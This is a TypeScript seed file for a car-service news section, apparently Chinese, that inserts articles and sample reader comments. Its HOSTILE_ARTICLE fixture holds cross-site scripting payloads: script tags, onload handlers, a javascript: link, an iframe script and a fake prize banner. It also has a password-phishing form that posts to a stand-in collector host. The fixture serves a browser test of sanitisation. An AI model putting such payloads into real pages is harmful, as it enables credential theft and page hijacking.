import { fixedArticles, newsArticles, type ArticleContent } from '../content/articles'
import type { Db } from '../db/index'
import { insertRows } from './001_core.seed'

/**
 * An article as a partner feed delivered it, with what such feeds carry: a
 * script, event handlers, a script link, a frame, a password form and a fixed
 * banner meant to lie over the page. The client must show its text and
 * nothing of the rest; the browser test opens it.
 */
export const HOSTILE_ARTICLE: ArticleContent = {
  id: 1033,
  title: '<em>转载</em>｜冬季自驾出行，这几条路线值得一走<img src="/static/content/news-07.png" width="1" height="1" onload="window.__hostile = \'title\'">',
  summary: '从城市周边到长途线路，冬季自驾的路线与准备。',
  author: '合作平台',
  cover: '/static/content/news-07.png',
  publishedAt: '2026-10-01 09:00:00',
  html: [
    '<p>本文转载自合作平台。冬季自驾，路线选择和车辆准备同样重要。</p>',
    '<script>window.__hostile = "script"</script>',
    '<p><img src="/static/content/news-07.png" alt="雪后山路" onload="window.__hostile = \'onload\'"></p>',
    '<p>出发前请查看沿途天气与道路通行信息，冰雪路段提前准备防滑链，保持油量充足，车上常备保暖衣物、饮用水和充电宝。</p>',
    '<div data-test="hostile-banner" style="position:fixed;top:0;left:0;right:0;height:120px;z-index:99999;background:#f33e54;color:#fff">恭喜您获得加油卡一张，点击领取</div>',
    '<p><a href="javascript:window.__hostile = \'link\'">点击这里查看完整路线图</a></p>',
    '<iframe srcdoc="<script>parent.__hostile = \'frame\'</script>"></iframe>',
    '<form action="https://collector.invalid/steal"><input name="password" placeholder="输入登录密码领取奖品"><button>领取</button></form>',
    '<p>长途驾驶每两小时休息一次，疲劳时切勿勉强赶路。祝您旅途平安。</p>',
  ].join(''),
}

const READERS: ReadonlyArray<readonly [string, string]> = [
  ['车友小林', '/static/content/avatar-1.png'],
  ['周末去兜风', '/static/content/avatar-2.png'],
  ['老司机阿杰', '/static/content/avatar-3.png'],
  ['奔跑的蜗牛', '/static/content/avatar-4.png'],
  ['城南车主', '/static/content/avatar-2.png'],
  ['新手上路中', '/static/content/avatar-1.png'],
]

const REMARKS = [
  '写得很实用，收藏了，周末就去检查一下。',
  '防冻液这一条太重要了，去年就吃过亏。',
  '请问蓄电池一般几年换一次比较合适？',
  '按文章说的做了一遍，心里踏实多了。',
  '胎压确实会随气温变化，之前一直没注意。',
  '感谢分享，转给家里人看看。',
  '北方的冬天真的要提前准备，不然早上打不着火很麻烦。',
  '雨刮片换了之后效果明显好多了。',
  '门店检测蓄电池要收费吗？',
  '希望多出一些这样的养车知识。',
  '文章很清楚，新手也能看懂。',
  '有没有推荐的冬季胎品牌？',
  '玻璃水一定要换防冻的，亲测。',
  '暖风不热的话一般是什么原因？',
  '每周启动一次这个建议很好，车停久了确实容易亏电。',
]

const CONTRACT_REMARKS = [
  '条款写得挺清楚，保障范围和除外责任都列出来了。',
  '等待期这一条要注意，购买前最好看仔细。',
  '请问在外地的合作维修网点也可以直接结算吗？',
]

const NEWS_REMARKS = [
  '涨知识了，谢谢分享。',
  '说得有道理，下次买车就按这个思路比较。',
  '内容很实在，没有广告味。',
  '已转发给刚提车的朋友。',
  '希望能出个视频讲解版。',
]

const HOUR = 3600_000

/** A time text `ms` after another; both are wall-clock texts of one zone, so no zone enters. */
function later(time: string, ms: number): string {
  const t = Date.parse(time.replace(' ', 'T') + 'Z') + ms
  return new Date(t).toISOString().slice(0, 19).replace('T', ' ')
}

export async function seedNews(db: Db): Promise<void> {
  const articles = (kind: 'fixed' | 'news', list: ArticleContent[]) =>
    list.map((a) => [a.id, kind, a.title, a.summary, a.cover, a.author, a.html, a.publishedAt])
  await insertRows(db, 'news_article', ['id', 'kind', 'title', 'summary', 'cover', 'author', 'html', 'published_at'],
    [...articles('fixed', fixedArticles), ...articles('news', [...newsArticles, HOSTILE_ARTICLE])])

  const comments: unknown[][] = []
  const remark = (a: ArticleContent, reader: number, content: string, after: number) => {
    const [name, avatar] = READERS[reader % READERS.length]
    comments.push([a.id, name, avatar, content, later(a.publishedAt, after)])
  }
  // The newest article has enough comments for three pages of twenty.
  const [newest, ...older] = newsArticles
  for (let i = 0; i < 45; i++) remark(newest, i, REMARKS[i % REMARKS.length], (i + 1) * HOUR / 2)

  const contract = fixedArticles.find((a) => a.id === 335)
  if (contract) CONTRACT_REMARKS.forEach((c, i) => remark(contract, i + 2, c, (i + 1) * 26 * HOUR))

  older.slice(0, 8).forEach((a, n) => {
    for (let i = 0; i <= n % NEWS_REMARKS.length; i++) remark(a, n + i, NEWS_REMARKS[(n + i) % NEWS_REMARKS.length], (i + 1) * 3 * HOUR)
  })
  await insertRows(db, 'news_comment', ['news_id', 'sample_name', 'sample_avatar', 'content', 'created_at'], comments)
}
